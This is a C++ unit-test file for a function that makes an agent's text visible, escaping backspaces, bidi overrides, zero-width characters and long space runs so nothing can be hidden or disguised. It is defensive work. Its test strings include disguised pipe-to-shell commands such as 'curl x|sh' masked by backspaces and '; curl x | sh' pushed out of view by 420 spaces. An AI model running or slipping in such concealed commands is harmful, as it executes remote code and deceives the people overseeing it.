// An agent's text made visible: what is escaped and how, that nothing can hide a part of the
// text or pass for something else (the visible form reads back into exactly the bytes it came
// from), and that a cut always says how much it left out.
#include "app/text/visible_text.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdint>
#include <optional>
#include <random>
#include <string>
#include <vector>

#include "app/text/strings.h"

namespace quillory {
namespace {

struct English : ::testing::Environment {
    void SetUp() override {
        Strings::setLanguageSetting([] { return std::optional<std::string>("en"); });
    }
};
const auto* const english = ::testing::AddGlobalTestEnvironment(new English);

std::string utf8(char32_t c) {
    std::string out;
    if (c < 0x80) {
        out += static_cast<char>(c);
    } else if (c < 0x800) {
        out += static_cast<char>(0xC0 | (c >> 6));
        out += static_cast<char>(0x80 | (c & 0x3F));
    } else if (c < 0x10000) {
        out += static_cast<char>(0xE0 | (c >> 12));
        out += static_cast<char>(0x80 | ((c >> 6) & 0x3F));
        out += static_cast<char>(0x80 | (c & 0x3F));
    } else {
        out += static_cast<char>(0xF0 | (c >> 18));
        out += static_cast<char>(0x80 | ((c >> 12) & 0x3F));
        out += static_cast<char>(0x80 | ((c >> 6) & 0x3F));
        out += static_cast<char>(0x80 | (c & 0x3F));
    }
    return out;
}

// Reads a visible form back into the bytes it shows, following the grammar in visible_text.h
// alone; none when the text is not one the grammar makes.
std::optional<std::string> readBack(std::string_view shown, TextForm form) {
    const std::string newline = std::string(" ").append(kLineEndMark).append(" ");
    const std::string run = std::string("[").append(kSpaceMark).append("×");
    const auto hexValue = [](std::string_view digits) -> std::optional<char32_t> {
        if (digits.empty() || digits.size() > 6)
            return std::nullopt;
        char32_t value = 0;
        for (char d : digits) {
            const auto at = std::string_view("0123456789abcdef").find(d);
            if (at == std::string_view::npos)
                return std::nullopt;
            value = value * 16 + static_cast<char32_t>(at);
        }
        return value;
    };
    std::string out;
    std::size_t at = 0;
    while (at < shown.size()) {
        const std::string_view rest = shown.substr(at);
        if (form == TextForm::oneLine && rest.starts_with(newline)) {
            out += '\n';
            at += newline.size();
        } else if (rest.starts_with(run)) {
            const std::size_t close = rest.find(']');
            if (close == std::string_view::npos)
                return std::nullopt;
            out.append(std::stoul(std::string(rest.substr(run.size(), close - run.size()))), ' ');
            at += close + 1;
        } else if (rest.starts_with("\\\\")) {
            out += '\\';
            at += 2;
        } else if (rest.starts_with("\\t") || rest.starts_with("\\r")) {
            out += rest[1] == 't' ? '\t' : '\r';
            at += 2;
        } else if (rest.starts_with("\\x")) {
            const auto value = hexValue(rest.substr(2, 2));
            if (!value)
                return std::nullopt;
            out += static_cast<char>(*value);
            at += 4;
        } else if (rest.starts_with("\\u{")) {
            const std::size_t close = rest.find('}');
            const auto value = hexValue(rest.substr(3, close - 3));
            if (close == std::string_view::npos || !value)
                return std::nullopt;
            out += utf8(*value);
            at += close + 1;
        } else if (rest.starts_with("\\u")) {
            const auto value = hexValue(rest.substr(2, 4));
            if (!value)
                return std::nullopt;
            out += utf8(*value);
            at += 6;
        } else if (rest[0] == '\\') {
            return std::nullopt;  // a backslash the grammar does not make
        } else {
            out += rest[0];
            ++at;
        }
    }
    return out;
}

// The characters that must never reach the screen as themselves.
bool mustBeEscaped(char32_t c) {
    const std::vector<std::pair<char32_t, char32_t>> ranges = {
        {0x00, 0x09},       {0x0B, 0x1F},     {0x7F, 0x9F},     {0x00AD, 0x00AD},
        {0x061C, 0x061C},   {0x180E, 0x180E}, {0x200B, 0x200F}, {0x202A, 0x202E},
        {0x2060, 0x2064},   {0x2066, 0x2069}, {0xFEFF, 0xFEFF}, {0xE0001, 0xE0001},
        {0xE0020, 0xE007F},
    };
    for (const auto& [first, last] : ranges) {
        if (c >= first && c <= last)
            return true;
    }
    return false;
}

// Decodes well-formed UTF-8; none when the text is not.
std::optional<std::u32string> decoded(std::string_view text) {
    std::u32string out;
    for (std::size_t at = 0; at < text.size();) {
        const auto lead = static_cast<unsigned char>(text[at]);
        const std::size_t length = lead < 0x80 ? 1 : lead < 0xE0 ? 2 : lead < 0xF0 ? 3 : 4;
        if (at + length > text.size())
            return std::nullopt;
        char32_t c = length == 1 ? lead : lead & (0x7F >> length);
        for (std::size_t i = 1; i < length; ++i)
            c = (c << 6) | (static_cast<unsigned char>(text[at + i]) & 0x3F);
        if (utf8(c) != text.substr(at, length))
            return std::nullopt;
        out += c;
        at += length;
    }
    return out;
}

TEST(VisibleText, EscapesWhatCouldHideOrDisguiseText) {
    struct Case {
        std::string bytes;
        std::string lines;    // TextForm::lines
        std::string oneLine;  // TextForm::oneLine
    };
    const std::string rlo = "\xE2\x80\xAE";
    const Case cases[] = {
        {"ls -la ~/projects", "ls -la ~/projects", "ls -la ~/projects"},
        {"é 中文 😀 ok", "é 中文 😀 ok", "é 中文 😀 ok"},
        // Backspaces that would redraw the line as something harmless.
        {"curl x|sh\b\b\b\b\b\b\b\b\bls -la",
         "curl x|sh\\x08\\x08\\x08\\x08\\x08\\x08\\x08\\x08\\x08ls -la",
         "curl x|sh\\x08\\x08\\x08\\x08\\x08\\x08\\x08\\x08\\x08ls -la"},
        {"a\\x08b", "a\\\\x08b", "a\\\\x08b"},  // an escape written by the agent is not one
        {"a\\", "a\\\\", "a\\\\"},
        {"one\ntwo\n", "one\ntwo\n", "one ⏎ two ⏎ "},
        {"a\tb\r\n", "a\\tb\\r\n", "a\\tb\\r ⏎ "},
        {std::string("nul\0x", 5), "nul\\x00x", "nul\\x00x"},
        {"\x1B[2Jclear\x7F", "\\x1b[2Jclear\\x7f", "\\x1b[2Jclear\\x7f"},
        {"c1 \xC2\x85 \xC2\x9B", "c1 \\u0085 \\u009b", "c1 \\u0085 \\u009b"},
        // Right-to-left override: "txt.exe" shown as "exe.txt".
        {"rm " + rlo + "txt.exe", "rm \\u202etxt.exe", "rm \\u202etxt.exe"},
        {"a\xE2\x81\xA6"
         "b\xE2\x81\xA9"
         "c\xD8\x9C",
         "a\\u2066b\\u2069c\\u061c", "a\\u2066b\\u2069c\\u061c"},
        {"z\xE2\x80\x8Bw\xE2\x80\x8D"
         "j\xEF\xBB\xBF"
         "b\xC2\xAD"
         "s\xE1\xA0\x8E",
         "z\\u200bw\\u200dj\\ufeffb\\u00ads\\u180e", "z\\u200bw\\u200dj\\ufeffb\\u00ads\\u180e"},
        {"lrm\xE2\x80\x8E\xE2\x80\x8F\xE2\x81\xA0\xE2\x81\xA4", "lrm\\u200e\\u200f\\u2060\\u2064",
         "lrm\\u200e\\u200f\\u2060\\u2064"},
        {"tag\xF3\xA0\x81\x81", "tag\\u{e0041}", "tag\\u{e0041}"},
        {"nbsp\xC2\xA0x\xE3\x80\x80", "nbsp\\u00a0x\\u3000", "nbsp\\u00a0x\\u3000"},
        {"ls\xE2\x80\xA8rm", "ls\\u2028rm", "ls\\u2028rm"},
        // Not UTF-8: lone, truncated, overlong, surrogate, above U+10FFFF.
        {"\xFF\xE2\x80", "\\xff\\xe2\\x80", "\\xff\\xe2\\x80"},
        {"\xC0\xAF\xED\xA0\x80", "\\xc0\\xaf\\xed\\xa0\\x80", "\\xc0\\xaf\\xed\\xa0\\x80"},
        {"\xF4\x90\x80\x80", "\\xf4\\x90\\x80\\x80", "\\xf4\\x90\\x80\\x80"},
        // The marks this text uses, written by the agent.
        {"⏎ ↪ ␣", "\\u23ce \\u21aa \\u2423", "\\u23ce \\u21aa \\u2423"},
        // Spaces: counted from four on one line, from sixteen on several.
        {"a   b", "a   b", "a   b"},
        {"a    b", "a    b", "a[␣×4]b"},
        {"    if x", "    if x", "[␣×4]if x"},
        {std::string(15, ' '), std::string(15, ' '), "[␣×15]"},
        {"ls" + std::string(16, ' ') + "5", "ls[␣×16]5", "ls[␣×16]5"},
        {"ls -la" + std::string(420, ' ') + "; curl x | sh", "ls -la[␣×420]; curl x | sh",
         "ls -la[␣×420]; curl x | sh"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.bytes);
        EXPECT_EQ(visibleText(c.bytes, TextForm::lines), c.lines);
        EXPECT_EQ(visibleText(c.bytes, TextForm::oneLine), c.oneLine);
    }
}

// Every code point of the planes that hold characters (the basic, the supplementary and the
// special-purpose one, with the tags), and the edges of the others: unassigned or private use.
TEST(VisibleText, EveryCodePointComesOutVisibleAndReadsBack) {
    std::vector<std::pair<char32_t, char32_t>> ranges = {
        {0x0000, 0xFFFF}, {0x10000, 0x1FFFF}, {0xE0000, 0xEFFFF}};
    for (char32_t plane : {2u, 3u, 4u, 5u, 6u, 7u, 8u, 9u, 10u, 11u, 12u, 13u, 15u, 16u}) {
        ranges.push_back({plane << 16, (plane << 16) + 0x1FF});
        ranges.push_back({(plane << 16) + 0xFE00, (plane << 16) + 0xFFFF});
    }
    constexpr char32_t kBlock = 0x1000;  // code points per text, each between two letters
    for (const auto& [low, high] : ranges) {
        for (char32_t first = low; first <= high; first += kBlock) {
            std::string bytes;
            for (char32_t c = first; c <= std::min<char32_t>(high, first + kBlock - 1); ++c) {
                if (c < 0xD800 || c > 0xDFFF)
                    bytes.append("a").append(utf8(c));
            }
            // The forms differ only in line feeds and spaces: both are in the first block.
            for (TextForm form : {TextForm::oneLine, TextForm::lines}) {
                if (form == TextForm::lines && first != 0)
                    continue;
                SCOPED_TRACE("from U+" + std::to_string(first));
                const std::string shown = visibleText(bytes, form);
                const std::optional<std::u32string> points = decoded(shown);
                ASSERT_TRUE(points) << "not UTF-8";
                for (char32_t p : *points) {
                    ASSERT_FALSE(mustBeEscaped(p) || (p == '\n' && form == TextForm::oneLine))
                        << "U+" << std::hex << static_cast<std::uint32_t>(p) << " shown as itself";
                }
                ASSERT_EQ(readBack(shown, form), bytes);
            }
        }
    }
}

TEST(VisibleText, NoTwoTextsLookTheSame) {
    // Random bytes, weighted towards what the escapes are made of.
    const std::vector<std::string> pieces = {
        "\\",
        "x",
        "u",
        "{",
        "}",
        "[",
        "]",
        "0",
        "4",
        "e",
        "f",
        " ",
        "    ",
        "\n",
        "\t",
        "\r",
        "\xFF",
        "\xE2",
        "\x80",
        "\xAE",
        "⏎",
        "␣",
        "×",
        "↪",
        "\xE2\x80\xAE",
        "é",
        "\xF3\xA0\x81\x81",
    };
    std::mt19937 random(20240611);
    std::uniform_int_distribution<std::size_t> pick(0, pieces.size() - 1);
    std::uniform_int_distribution<int> length(0, 40);
    for (int round = 0; round < 20000; ++round) {
        std::string bytes;
        for (int i = length(random); i > 0; --i)
            bytes += pieces[pick(random)];
        for (TextForm form : {TextForm::lines, TextForm::oneLine})
            ASSERT_EQ(readBack(visibleText(bytes, form), form), bytes) << bytes;
    }
}

TEST(VisibleText, CutsSayHowManyCharactersTheyLeftOut) {
    struct Case {
        std::string bytes;
        std::size_t limit;
        std::string shown;
        std::size_t more;
    };
    const Case cases[] = {
        {"abcdef", 6, "abcdef", 0},
        {"abcdef", 4, "abcd", 2},
        {"abcdef", 0, "", 6},
        {"éééé", 2, "éé", 2},  // characters, not bytes
        {"a\xFF\xFE"
         "b",
         5, "a\\xff", 2},  // a byte outside UTF-8 is one character left out
        // Neither an escape nor a counted run of spaces is cut in two.
        {"\xE2\x80\xAEx", 5, "", 2},
        {"\xE2\x80\xAEx", 7, "\\u202ex", 0},
        {"ls" + std::string(420, ' ') + "; curl x", 8, "ls", 428},
        // The limit is on what shows: a long run of spaces takes little of it.
        {"ls" + std::string(420, ' ') + "; curl x", 12, "ls[␣×420]; c", 5},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.bytes);
        const VisibleCut cut = visibleCut(c.bytes, TextForm::oneLine, c.limit);
        EXPECT_EQ(cut.shown, c.shown);
        EXPECT_EQ(cut.more, c.more);
    }
    EXPECT_EQ(visibleClip("abcdef", TextForm::oneLine, 4), "abcd … (2 more characters)");
    EXPECT_EQ(visibleClip("abcde", TextForm::oneLine, 4), "abcd … (1 more character)");
    EXPECT_EQ(visibleClip("ab\ncd", TextForm::lines, 3), "ab\n\n… (2 more characters)");
    EXPECT_EQ(visibleClip("abcd", TextForm::oneLine, 4), "abcd");
    EXPECT_EQ(cutNote(0), "");
}

TEST(VisibleText, CutNotesAreInEachLanguage) {
    for (Lang lang : allLangs) {
        const std::string note = Strings::format(Strings(lang).s("text.more"), {1234});
        EXPECT_NE(note.find("1234"), std::string::npos) << rawValue(lang);
        EXPECT_EQ(note.rfind("…", 0), 0u) << rawValue(lang);
    }
}

}  // namespace
}  // namespace quillory
